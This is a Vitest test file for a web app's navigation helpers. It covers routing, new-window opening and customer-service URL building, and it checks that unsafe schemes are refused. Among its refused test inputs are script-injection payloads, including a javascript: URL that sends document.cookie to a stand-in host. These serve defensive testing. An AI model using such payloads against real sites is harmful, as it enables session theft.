/*
 * Checks how the app moves to a route, a new window or customer service, and which addresses it
 * refuses. The router, window.open, location and the browser's agent text are replaced, so each
 * test reads the outcome from a recorded push, a recorded open or the text left in location.href.
 * The stores are real ones on a fresh Pinia, and a test fills in the service address or the user
 * before it calls openService.
 */
import { beforeEach, describe, expect, it, vi } from 'vitest'
import { createPinia, setActivePinia } from 'pinia'

// Vitest hoists this above the imports, so navigation.ts receives the stub. push has to return a
// promise because the code calls catch on its result, and resolve builds the hash address that a
// route location needs in a new window.
vi.mock('@/router', () => ({
  router: {
    push: vi.fn(() => Promise.resolve()),
    resolve: vi.fn((to: { path?: string; query?: Record<string, string> }) => ({
      href: `#${to.path ?? ''}${to.query ? `?${new URLSearchParams(to.query)}` : ''}`,
    })),
  },
}))
// The trailing "/" is deliberate: serviceAddress removes it before it appends a relative address
// that starts with its own "/".
vi.mock('@/config', () => ({ config: { fallbackOrigin: 'https://fallback.example.com/' } }))

import { router } from '@/router'
import { useSystemStore } from '@/stores/systemStore'
import { useUserStore } from '@/stores/user'
import { openPage, openService } from './navigation'

const DESKTOP = 'Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36 Chrome/126.0 Safari/537.36'
const PHONE = 'Mozilla/5.0 (Linux; Android 14; Pixel 8) AppleWebKit/537.36 Chrome/126.0 Mobile Safari/537.36'

/**
 * openService assigns window.location.href; on this plain object the assignment is merely stored,
 * so nothing is loaded and the test can read the value back.
 */
let location: { href: string; origin: string; hash: string }
let open: ReturnType<typeof vi.fn>
let warn: ReturnType<typeof vi.spyOn>

beforeEach(() => {
  setActivePinia(createPinia())
  // mockClear forgets the recorded calls but keeps the implementation, so push still returns a
  // promise.
  vi.mocked(router.push).mockClear()
  location = { href: 'https://seller.example.com/#/my', origin: 'https://seller.example.com', hash: '#/my' }
  vi.stubGlobal('location', location)
  open = vi.fn()
  vi.stubGlobal('open', open)
  vi.stubGlobal('navigator', { userAgent: DESKTOP })
  warn = vi.spyOn(console, 'warn').mockImplementation(() => undefined)
})

/**
 * The name and code are added to the address only when both are non-empty, so a call without
 * usercode covers the case with no query fields. The store comes from the Pinia set in beforeEach.
 */
function signIn(username?: string, usercode?: string) {
  useUserStore().userInfo = { token: 't0ken', username, usercode }
}

describe('openPage', () => {
  it('navigates within the app without a new window', () => {
    openPage({ path: '/order', query: { id: '7' } })
    expect(router.push).toHaveBeenCalledWith({ path: '/order', query: { id: '7' } })
    expect(open).not.toHaveBeenCalled()
  })

  // The address is checked but then passed on exactly as given, so a relative one stays relative.
  it.each([
    ['https://pay.example.net/p?order=1', 'https://pay.example.net/p?order=1'],
    ['/promote/#/?lang=en', '/promote/#/?lang=en'],
  ])('opens %j unchanged in a new window without a handle back', (target, opened) => {
    openPage(target, true)
    expect(open).toHaveBeenCalledWith(opened, '_blank', 'noopener,noreferrer')
  })

  it('opens a route location at its hash address', () => {
    openPage({ path: '/activity/turntable', query: { id: '3' } }, true)
    expect(open).toHaveBeenCalledWith('#/activity/turntable?id=3', '_blank', 'noopener,noreferrer')
  })

  // The refusal returns before window.open. The data: case carries a token in its query to show
  // that the logged line leaves the rest of the address out.
  it.each(['javascript:alert(document.cookie)', 'data:text/html,<b>x</b>?token=abc', 'vbscript:x'])(
    'refuses %j and logs the scheme only',
    (target) => {
      openPage(target, true)
      expect(open).not.toHaveBeenCalled()
      expect(warn).toHaveBeenCalledTimes(1)
      const line = String(warn.mock.calls[0]![0])
      expect(line).toMatch(/scheme (javascript|data|vbscript):/)
      expect(line).not.toContain('token')
      expect(line).not.toContain('alert')
    },
  )
})

describe('openService', () => {
  it('stays in the app without external: framed page with an address, else the in-app chat', () => {
    openService()
    expect(router.push).toHaveBeenLastCalledWith('/customerService')
    useSystemStore().customer_service_url = 'https://help.example.com/'
    openService()
    expect(router.push).toHaveBeenLastCalledWith('/customerServiceOther')
    expect(location.href).toBe('https://seller.example.com/#/my')
  })

  // In the first case the "&" inside 'A&B' becomes %26; unencoded it would end pid after 'A' and
  // start another field.
  it.each([
    // relative address with a query: fallback origin without its "/", then "&"
    ['/chat/index.html?channel=2', 'sel ler', 'A&B', 'https://fallback.example.com/chat/index.html?channel=2&userName=sel%20ler&pid=A%26B'],
    // absolute address: the fallback origin is not used
    ['https://help.example.com/kf', 'seller1', 'U100', 'https://help.example.com/kf?userName=seller1&pid=U100'],
    // no user code: no query fields
    ['https://help.example.com/kf', 'seller1', undefined, 'https://help.example.com/kf'],
  ])('leaves for %j with the user fields', (configured, username, usercode, expected) => {
    useSystemStore().customer_service_url = configured
    signIn(username, usercode)
    openService(true)
    expect(location.href).toBe(expected)
    expect(open).not.toHaveBeenCalled()
  })

  it('without an address leaves for the site own page: desktop "/ww/#/login", phone "/#/customerService"', () => {
    openService(true)
    expect(location.href).toBe('https://seller.example.com/ww/#/login')
    // Only the agent text changes between the two calls. The origin is read from location.origin,
    // which the first assignment to href leaves alone on the plain object.
    vi.stubGlobal('navigator', { userAgent: PHONE })
    openService(true)
    expect(location.href).toBe('https://seller.example.com/#/customerService')
  })

  it('refuses a configured address with a script scheme, logging no query', () => {
    // The text does not start with 'http', so serviceAddress puts the fallback origin in front of
    // it; what then stands in the port's place is no number, and the result does not parse as a
    // URL.
    useSystemStore().customer_service_url = 'javascript:fetch("//x?c="+document.cookie)'
    vi.mocked(router.push).mockClear()
    // Signed in on purpose: the user code is then part of the refused address, which gives the
    // check on the log line something to find.
    signIn('seller1', 'U100')
    openService(true)
    expect(location.href).toBe('https://seller.example.com/#/my')
    expect(String(warn.mock.calls[0]![0])).not.toContain('U100')
  })
})
